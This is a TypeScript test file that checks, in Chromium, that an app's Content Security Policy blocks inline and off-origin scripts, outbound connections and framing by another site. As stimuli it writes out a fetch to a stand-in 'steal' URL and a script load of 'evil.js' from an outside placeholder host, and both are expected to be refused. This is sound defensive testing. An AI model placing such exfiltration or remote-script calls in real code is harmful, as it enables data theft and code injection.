// The app origin's policy, as Chromium enforces it.
import { mkdirSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { chromium, type Browser } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { appCsp } from './app_csp';
import { tempDir } from './testing/temp_dir';
import { startTestServer, type TestServer } from './testing/test_server';

// A stand-in for the built app: its own module script, a preview frame as the app makes one
// (inline styles and scripts, the page host's render script), and a record of what the policy
// refused.
const mainJs = (pageUrl: string) => `
window.refused = [];
window.previewSaid = [];
document.addEventListener('securitypolicyviolation', (e) => window.refused.push(e.violatedDirective));
window.appLoaded = true;
addEventListener('message', (e) => window.previewSaid.push(String(e.data)));
// As the app does: the preview's scripts carry the nonce of the document the server sent.
const nonce = document.querySelector('script[nonce]').nonce;
const preview = [
  '<script nonce="' + nonce + '">document.addEventListener("securitypolicyviolation", (e) => parent.postMessage("refused " + (e.blockedURI || e.violatedDirective), "*"))<\\/script>',
  '<style>b{color:red}</style>',
  '<script src="${pageUrl}/js/render.js"><\\/script>',
  '<script src="${pageUrl}/files/upload.js"><\\/script>',
  '<script nonce="' + nonce + '">parent.postMessage("preview ran " + typeof renderPage, "*")<\\/script>',
  '<script>parent.postMessage("injected ran", "*")<\\/script>',
].join('');
const frame = document.createElement('iframe');
frame.sandbox = 'allow-scripts';
frame.src = 'data:text/html,' + encodeURIComponent(preview);
document.body.append(frame);
fetch('https://elsewhere.example/steal').catch(() => {});
const injected = document.createElement('script');
injected.src = 'https://elsewhere.example/evil.js';
document.body.append(injected);
const inline = document.createElement('script');
inline.textContent = 'window.inlineRan = true';
document.body.append(inline);
`;

/**
 * Set once in beforeAll and shared by the three tests. Each test opens and closes its own page, so
 * the globals main.js sets on window do not carry over.
 */
let s: TestServer;
let browser: Browser;
let hostile: Server;
let hostileUrl: string;
let removeDist: () => void;
beforeAll(async () => {
  const t = tempDir();
  removeDist = t.remove;
  mkdirSync(join(t.dir, 'dist'));
  // index.html has to exist before the server starts: serveApp looks for it once while
  // registering, and without it only the "not built yet" page would be served.
  writeFileSync(
    join(t.dir, 'dist', 'index.html'),
    '<!doctype html><html><body><script type="module" src="/app/main.js"></script></body></html>',
  );
  s = await startTestServer({ appDistDir: join(t.dir, 'dist') });
  // Written after the start because its text holds the page host's address, which is known only
  // once that host listens. The static route finds files on request, so a late file is still
  // served.
  writeFileSync(join(t.dir, 'dist', 'main.js'), mainJs(s.pageUrl));
  // Another port makes this another origin, which is enough for frame-ancestors and
  // X-Frame-Options to apply.
  hostile = createServer((_req, res) =>
    res
      .setHeader('content-type', 'text/html')
      .end(`<!doctype html><iframe src="${s.appUrl}/app/"></iframe>`),
  );
  // Port 0 lets the system choose a free port; address() gives it only after listening has begun.
  await new Promise<void>((resolve) => hostile.listen(0, '127.0.0.1', resolve));
  hostileUrl = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}/`;
  browser = await chromium.launch({ executablePath: '/usr/bin/chromium' });
}, 30_000);
afterAll(async () => {
  // The optional calls let cleanup go on when beforeAll failed halfway and some of these were
  // never set.
  await browser?.close();
  hostile?.close();
  await s?.stop();
  removeDist?.();
});

describe('the app origin in Chromium', () => {
  it('runs the app and its preview, and refuses scripts and connections elsewhere', async () => {
    const page = await browser.newPage();
    await page.goto(`${s.appUrl}/app/`);
    const said = () => page.evaluate(() => (globalThis as { previewSaid?: string[] }).previewSaid);
    await page.waitForFunction(
      () => (globalThis as { previewSaid?: string[] }).previewSaid!.length >= 3,
    );
    // The render script of the page host runs in the preview, and its scripts with the nonce;
    // an uploaded file and an inline script without the nonce do not.
    expect((await said())?.sort()).toEqual([
      'preview ran function',
      `refused ${s.pageUrl}/files/upload.js`,
      'refused inline',
    ]);
    await page.waitForFunction(() => (globalThis as { refused?: string[] }).refused!.length >= 3);
    const refused = await page.evaluate(() => (globalThis as { refused?: string[] }).refused);
    expect(refused).toEqual(expect.arrayContaining(['connect-src', 'script-src-elem']));
    expect(await page.evaluate(() => (globalThis as { inlineRan?: boolean }).inlineRan)).toBe(
      undefined,
    );
    await page.close();
  });

  it('cannot be framed by another site', async () => {
    const page = await browser.newPage();
    await page.goto(hostileUrl);
    // A refused frame sends no signal to wait for; the pause gives a wrongly allowed one time to
    // load and set appLoaded.
    await page.waitForTimeout(500);
    const framed = page.frames().find((f) => f !== page.mainFrame());
    // No frame, an error page without the flag and a failing evaluate all end as undefined; only
    // an app that ran gives true.
    const loaded = await framed
      ?.evaluate(() => (globalThis as { appLoaded?: boolean }).appLoaded)
      .catch(() => undefined);
    expect(loaded).toBeUndefined();
    await page.close();
  });

  it('answers every app address with the policy, client-side routes too', async () => {
    const nonces = new Set<string>();
    for (const path of ['/app/', '/app/SignInPage', '/app/main.js']) {
      const res = await s.fetchApp(path);
      const csp = res.headers.get('content-security-policy') ?? '';
      // A document gets a nonce of its own, on its scripts; a script file none.
      const nonce = /'nonce-([^']+)'/.exec(csp)?.[1];
      expect(csp, path).toBe(appCsp(s.pageUrl, s.settings.appCspHosts, nonce));
      expect(csp).not.toMatch(/script-src[^;]*unsafe-inline/);
      if (path !== '/app/main.js') {
        expect(nonce, path).toBeDefined();
        expect(await res.text()).toContain(`<script nonce="${nonce}" type="module"`);
        nonces.add(nonce!);
      } else expect(nonce).toBeUndefined();
      expect(res.headers.get('x-frame-options'), path).toBe('DENY');
    }
    expect(nonces.size).toBe(2);
  });
});
